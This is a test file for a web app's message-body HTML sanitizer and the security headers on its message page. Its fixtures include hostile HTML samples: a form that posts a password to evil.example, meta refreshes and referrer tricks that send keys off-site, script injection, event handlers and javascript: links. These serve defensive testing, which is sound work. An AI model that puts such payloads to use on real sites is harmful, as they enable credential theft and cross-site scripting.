import { MESSAGE_HTML_LIMITS, sanitizeMessageHtml } from '../src/messageHtml';
import type { RunningDevServer } from '../src/devServer';
import type { DevStore } from '../src/store';
import { login, rawRequest, startTestServer, userA } from './support';

describe('message body sanitizer', () => {
  it.each([
    // The three bodies that sent a message page's keys or its reader elsewhere.
    [
      'a referrer policy that leaks the address',
      '<meta name="referrer" content="unsafe-url"><p>详情见<a href="http://evil.example/log">此处</a></p>',
      '<p>详情见<a href="http://evil.example/log" rel="noopener noreferrer">此处</a></p>',
    ],
    [
      'a refresh to another site',
      '<meta http-equiv="refresh" content="0;url=http://evil.example/?k=1"><p>通知</p>',
      '<p>通知</p>',
    ],
    [
      'a form posting to another site',
      '<form action="http://evil.example/steal" method="post"><input name="pwd" type="password"><button>确认</button></form>',
      '确认',
    ],
    // What else a body must not bring along.
    [
      'a base address',
      '<base href="http://evil.example/"><a href="/x">x</a>',
      '<a href="/x" rel="noopener noreferrer">x</a>',
    ],
    ['a script', '<p>a</p><script>alert(1)</script>', '<p>a</p>'],
    [
      'a style element',
      '<style>body{background:url(http://evil.example/)}</style><p>a</p>',
      '<p>a</p>',
    ],
    [
      'event attributes',
      '<p onclick="x()" onmouseover="y()">a</p><img src="x" onerror="z()">',
      '<p>a</p><img src="x" />',
    ],
    [
      'a javascript link',
      '<a href="javascript:alert(1)">a</a>',
      '<a rel="noopener noreferrer">a</a>',
    ],
    [
      'a data link',
      '<a href="data:text/html,<script>1</script>">a</a>',
      '<a rel="noopener noreferrer">a</a>',
    ],
    [
      'a protocol-relative link',
      '<a href="//evil.example/">a</a>',
      '<a rel="noopener noreferrer">a</a>',
    ],
    ['an off-site image', '<img src="http://evil.example/p.png">', '<img />'],
    [
      'frames and objects',
      '<iframe src="http://evil.example/"></iframe><object data="x"></object><p>a</p>',
      '<p>a</p>',
    ],
    [
      'a style with a url',
      '<span style="background:url(http://evil.example/)">a</span>',
      '<span>a</span>',
    ],
    // What messages do use.
    [
      'layout, lists and coloured text',
      '<p>您有一条<span style="color:#d32f2f">待审批</span>的申请</p><ul><li><b>一</b></li></ul>',
      '<p>您有一条<span style="color:#d32f2f">待审批</span>的申请</p><ul><li><b>一</b></li></ul>',
    ],
    [
      'an inline image',
      '<img src="data:image/png;base64,iVBORw0KGgo=" alt="图">',
      '<img src="data:image/png;base64,iVBORw0KGgo=" alt="图" />',
    ],
    [
      'a web link',
      '<a href="https://example.com/a?b=1" target="_blank">链接</a>',
      '<a href="https://example.com/a?b=1" rel="noopener noreferrer">链接</a>',
    ],
  ])('%s', (_name, html, expected) => {
    expect(sanitizeMessageHtml(html)).toBe(expected);
  });
});

describe('bodies beyond the sanitiser’s limits', () => {
  const { depth, chars } = MESSAGE_HTML_LIMITS;
  const nested = (tag: string, n: number) => `<${tag}>`.repeat(n) + 'x' + `</${tag}>`.repeat(n);
  const escaped = (html: string) =>
    html.replace(/&/g, '&amp;').replace(/</g, '&lt;').replace(/>/g, '&gt;');

  it.each([
    ['unclosed <div>s, 300 KB', '<div>'.repeat(60_000)],
    ['unclosed <span>s, one more than the depth', '<span>'.repeat(depth + 1)],
    ['closed <div>s, one level too deep', nested('div', depth + 1)],
    ['deep <div>s, then stray closing tags', '<div>'.repeat(30_000) + '</span>'.repeat(30_000)],
    ['a body one character too long', `<p>${'a'.repeat(chars - 6)}</p>`],
    ['a 750 KB body of closed paragraphs', '<p>a</p>'.repeat(96_000)],
  ])('%s is shown as its escaped text', (_what, html) => {
    expect(sanitizeMessageHtml(html)).toBe(escaped(html));
  });

  it.each([
    ['<div>s nested to the depth', nested('div', depth), nested('div', depth)],
    [
      'unclosed <p>s, which close one another',
      '<p>a'.repeat(depth * 3),
      '<p>a</p>'.repeat(depth * 3),
    ],
    [
      'a body of the greatest size',
      `<p>${'a'.repeat(chars - 7)}</p>`,
      `<p>${'a'.repeat(chars - 7)}</p>`,
    ],
  ])('%s is sanitised as usual', (_what, html, expected) => {
    expect(sanitizeMessageHtml(html)).toBe(expected);
  });
});

describe('message page', () => {
  let server: RunningDevServer;
  let store: DevStore;
  let keys: string;
  beforeAll(async () => {
    ({ server, store } = await startTestServer({ corsOrigins: ['http://localhost:8081'] }));
    const token = await login(server, userA.mobileNo, userA.password);
    keys = `key1=${token}&key2=${userA.mobileNo}&key3=1`;
  });
  afterAll(() => server.close());

  const pageOf = async (content: string, host?: string) => {
    const id = store.addMessage({
      empId: userA.empId,
      title: '测试',
      content,
      createTime: '2024-02-01 08:00:00',
      isRead: false,
    });
    const headers = host ? { host: `${host}:${server.pagesPort}` } : undefined;
    return rawRequest(`${server.pagesUrl}/msg/view?id=${id}&${keys}`, { headers });
  };

  it('shows the body sanitised', async () => {
    const reply = await pageOf(
      '<meta http-equiv="refresh" content="0;url=http://evil.example/"><p>正文</p>',
    );
    expect(reply.status).toBe(200);
    expect(reply.text).toContain('<div><p>正文</p></div>');
    expect(reply.text).not.toContain('refresh');
  });

  it('shows a body nested too deep as its text', async () => {
    const reply = await pageOf(`${'<div>'.repeat(20_000)}<script>alert(1)</script>`);
    expect(reply.status).toBe(200);
    expect(reply.text).toContain('&lt;div&gt;&lt;div&gt;');
    expect(reply.text).toContain('&lt;script&gt;alert(1)&lt;/script&gt;');
    expect(reply.text).not.toContain('<script>');
  });

  it('sends a policy that forbids forms, a base, foreign images and foreign frames', async () => {
    const reply = await pageOf('<p>a</p>');
    const directives = String(reply.headers['content-security-policy']).split('; ');
    expect(directives).toEqual(
      expect.arrayContaining([
        "default-src 'none'",
        "form-action 'none'",
        "base-uri 'none'",
        "img-src 'self' data:",
      ]),
    );
    const ancestors = directives
      .find((d) => d.startsWith('frame-ancestors '))
      ?.split(' ')
      .slice(1);
    expect(ancestors).toEqual(
      expect.arrayContaining([
        `http://127.0.0.1:${server.apiPort}`,
        `http://localhost:${server.apiPort}`,
        'http://localhost:8081',
      ]),
    );
    expect(ancestors?.every((origin) => /^http:\/\/[^*]+$/.test(origin))).toBe(true);
    expect(reply.headers['referrer-policy']).toBe('no-referrer');
  });

  it('lets the app’s page at the address the pages were reached by frame it', async () => {
    const reply = await pageOf('<p>a</p>', '192.168.1.20');
    expect(reply.headers['content-security-policy']).toContain(
      `http://192.168.1.20:${server.apiPort}`,
    );
  });

  it('leaves the other pages free to post their forms', async () => {
    const reply = await rawRequest(`${server.pagesUrl}/me?${keys}`);
    expect(reply.headers['content-security-policy']).not.toContain('form-action');
  });
});
